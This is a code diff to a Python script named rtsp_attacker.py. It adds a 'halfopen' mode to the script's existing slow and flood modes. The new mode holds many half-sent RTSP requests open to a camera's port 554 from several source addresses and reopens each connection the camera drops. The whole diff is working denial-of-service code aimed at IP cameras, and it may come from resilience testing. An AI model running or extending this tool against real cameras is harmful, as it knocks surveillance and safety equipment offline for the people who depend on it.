@@ -7,6 +7,11 @@
     rtsp_attacker.py flood CAMERA SOURCE COUNT  COUNT threads, each sending DESCRIBE without
                                                 credentials on new connection after new
                                                 connection.
+    rtsp_attacker.py halfopen CAMERA SOURCES COUNT
+                                                COUNT connections, spread over the addresses
+                                                SOURCES (separated by commas), each sending
+                                                half a request; each one the camera closes is
+                                                opened again at once.
 
 Prints "ready" once the connections are under way, runs until standard input closes, then
 prints a JSON summary.
@@ -21,15 +26,21 @@ import time
 TRICKLE = b"OPTIONS rtsp://camera/1 RTSP/1.0\r\nCSeq: 1\r\n"
 
 
+def connect_from(source, camera):
+    """A non-blocking socket from source whose connection to the camera is under way."""
+    s = socket.socket()
+    s.bind((source, 0))
+    s.setblocking(False)
+    s.connect_ex((camera, 554))
+    return s
+
+
 def slow(camera, source, count):
     conns = {}
     stats = {"opened": 0, "closed_by_camera": 0}
 
     def open_one(kind):
-        s = socket.socket()
-        s.bind((source, 0))
-        s.setblocking(False)
-        s.connect_ex((camera, 554))
+        s = connect_from(source, camera)
         conns[s] = {"kind": kind, "pos": 0, "next": time.monotonic() + 0.3}
         stats["opened"] += 1
 
@@ -69,6 +80,51 @@ def slow(camera, source, count):
     return stats
 
 
+def halfopen(camera, sources, count):
+    sources = sources.split(",")
+    conns = {}  # socket: [source, whether it connected and sent its half request]
+    stats = {"opened": 0, "closed_by_camera": 0}
+
+    def open_one(source):
+        conns[connect_from(source, camera)] = [source, False]
+        stats["opened"] += 1
+
+    for i in range(count):
+        open_one(sources[i % len(sources)])
+    print("ready", flush=True)
+    while True:
+        connecting = [s for s, c in conns.items() if not c[1]]
+        r, w, _ = select.select([sys.stdin] + [s for s, c in conns.items() if c[1]], connecting, [], 0.1)
+        if sys.stdin in r:
+            break
+        for s in w:
+            if s.getsockopt(socket.SOL_SOCKET, socket.SO_ERROR) == 0:
+                try:
+                    s.send(TRICKLE)
+                    conns[s][1] = True
+                    continue
+                except OSError:
+                    pass
+            source = conns.pop(s)[0]
+            s.close()
+            open_one(source)
+        for s in r:
+            if s is sys.stdin:
+                continue
+            try:
+                data = s.recv(4096)
+            except OSError:
+                data = b""
+            if not data:
+                source = conns.pop(s)[0]
+                s.close()
+                stats["closed_by_camera"] += 1
+                open_one(source)
+    for s in conns:
+        s.close()
+    return stats
+
+
 def flood(camera, source, count):
     stop = threading.Event()
     stats = {"requests": 0, "challenges": 0}
@@ -102,7 +158,7 @@ def flood(camera, source, count):
 
 def main():
     mode, camera, source, count = sys.argv[1], sys.argv[2], sys.argv[3], int(sys.argv[4])
-    stats = (slow if mode == "slow" else flood)(camera, source, count)
+    stats = {"slow": slow, "flood": flood, "halfopen": halfopen}[mode](camera, source, count)
     print(json.dumps(stats), flush=True)
 
 
